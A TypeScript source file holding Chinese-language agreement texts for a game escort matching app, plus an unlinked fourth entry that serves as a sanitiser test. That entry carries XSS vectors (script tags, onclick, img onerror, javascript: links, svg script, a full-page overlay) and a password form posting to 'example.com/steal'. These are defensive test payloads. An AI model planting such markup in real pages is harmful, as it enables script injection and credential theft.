// The agreements the app shows by kind: 1 user service agreement, 2 privacy policy, 3 the
// escorts' onboarding agreement. Kind 4 is not linked from anywhere: it carries the markup a
// compromised or careless back office could publish, so the app's sanitising can be seen at work.

export interface Agreement {
  /**
   * Holds text without markup in all four entries, unlike content.
   */
  title: string;
  /**
   * One HTML fragment, built by joining pieces with no separator, so headings, lists and
   * paragraphs end up side by side at its top level.
   */
  content: string;
}

/**
 * Gives each argument its own paragraph, so p('a', 'b') yields <p>a</p><p>b</p>, and no arguments
 * yield an empty string. The text goes in unescaped, which lets a line carry inline markup such as
 * strong or a link. Headings and lists stay outside the call because an HTML parser closes an open
 * paragraph when it meets one.
 */
const p = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('');

/**
 * A kind with no entry, such as 5, gives undefined at run time although the type promises an
 * Agreement, so a lookup by a requested kind needs a check. Readonly stops the entries from being
 * replaced at compile time, not their fields from being changed. In kind 4 the script-bearing
 * pieces set the same global to different values, so the value found there tells which of them
 * ran.
 */
export const AGREEMENTS: Readonly<Record<number, Agreement>> = {
  1: {
    title: '用户服务协议',
    content:
      '<h3>一、协议的接受</h3>' +
      p(
        '欢迎使用Zentrova（以下简称“本平台”）。在注册、登录或使用本平台服务前，请你仔细阅读本协议全部条款，<strong>特别是免除或限制责任的条款</strong>。你点击同意或实际使用服务，即视为已阅读并接受本协议。',
      ) +
      '<h3>二、账户</h3>' +
      p(
        '1. 你可以使用手机号验证码或微信授权注册并登录账户。账户仅限本人使用，不得转让、出借或出售。',
        '2. 根据《未成年人网络保护条例》，本平台不向未满18周岁的用户提供服务，部分服务需完成实名认证后方可使用。',
        '3. 你应妥善保管登录凭证，因你自身原因导致的账户损失由你自行承担。',
      ) +
      '<h3>三、服务内容</h3>' +
      p(
        '本平台为游戏护航、陪玩服务的信息撮合平台。订单价格、服务内容以下单页面展示为准；订单支付后由平台认证的达人接单并提供服务。',
        '你在使用服务过程中应遵守游戏运营方的用户协议，不得利用本平台从事外挂、代练违规账号交易等违法违规活动。',
      ) +
      '<h3>四、费用与退款</h3>' +
      p('订单未被接单前可申请退款；服务过程中产生争议的，可通过订单页面发起投诉，平台将在核实后依据规则处理。') +
      '<h3>五、协议变更</h3>' +
      p('本平台可能适时修订本协议，修订后的协议将在应用内公布。你继续使用服务即视为接受修订后的协议。') +
      p('如有疑问，请通过“联系客服”与我们联系。'),
  },
  2: {
    title: '隐私政策',
    content:
      p('Zentrova非常重视你的个人信息保护。本政策说明我们如何收集、使用、存储和保护你的个人信息。') +
      '<h3>一、我们收集的信息</h3>' +
      '<ul>' +
      '<li>账户信息：手机号、昵称、头像、游戏ID；</li>' +
      '<li>实名信息：姓名与身份证号，仅用于身份核验及年龄校验，核验完成后我们只保存核验结果；</li>' +
      '<li>交易信息：订单、支付与提现记录。</li>' +
      '</ul>' +
      '<h3>二、信息的使用</h3>' +
      p('我们仅在提供服务、保障交易安全、履行法定义务所必需的范围内使用你的信息，不会向第三方出售你的个人信息。') +
      '<h3>三、信息的存储与保护</h3>' +
      p('你的信息存储于中华人民共和国境内，我们采用加密传输、访问控制等措施防止信息泄露、毁损或丢失。') +
      '<h3>四、你的权利</h3>' +
      p('你可以在“账户设置”中查询和更正你的个人信息，也可以通过客服申请注销账户。') +
      p('更多说明请访问 <a href="https://example.com/privacy">隐私说明页面</a>。'),
  },
  3: {
    title: '入驻服务协议',
    content:
      p('本协议适用于申请成为本平台护航达人的用户（以下简称“达人”）。') +
      '<h3>一、入驻条件</h3>' +
      p('1. 年满18周岁并完成实名认证；', '2. 通过所申请游戏的考核，并按规则缴纳考核费用；', '3. 部分游戏需缴纳保证金后方可接单。') +
      '<h3>二、服务规范</h3>' +
      p('达人应按订单约定完成服务，服务完成后如实提交结单截图，不得私下交易、辱骂或骚扰雇主。') +
      '<h3>三、收益与提现</h3>' +
      p('雇主确认结单后，服务收益计入达人账户余额，可按规则申请提现。违反服务规范的，平台可依规处以罚款。') +
      '<h3>四、退出</h3>' +
      p('达人可随时申请退出；未完成的订单须处理完毕，保证金在无争议后退还。'),
  },
  4: {
    title: '富文本安全示例',
    content:
      p('这份示例协议的原文带有脚本、事件处理器、javascript: 链接和表单；应用只显示其中的文字。') +
      '<script>window.__agreementPwned = "script"</script>' +
      '<p onclick="window.__agreementPwned=\'onclick\'">点击这段文字不会执行任何代码。</p>' +
      '<img src="x" onerror="window.__agreementPwned=\'onerror\'" alt="">' +
      '<p><a href="javascript:window.__agreementPwned=\'link\'">一个被解除的链接</a></p>' +
      '<form action="https://example.com/steal" method="post"><input name="password" placeholder="请输入密码"><button type="submit">提交</button></form>' +
      '<iframe src="https://example.com/"></iframe>' +
      '<div style="position:fixed;inset:0;z-index:9999;background:#ff0000">覆盖整个页面的层</div>' +
      '<svg><script>window.__agreementPwned="svg"</script></svg>' +
      p('<a href="https://example.com/safe">一个安全的网页链接</a>'),
  },
};
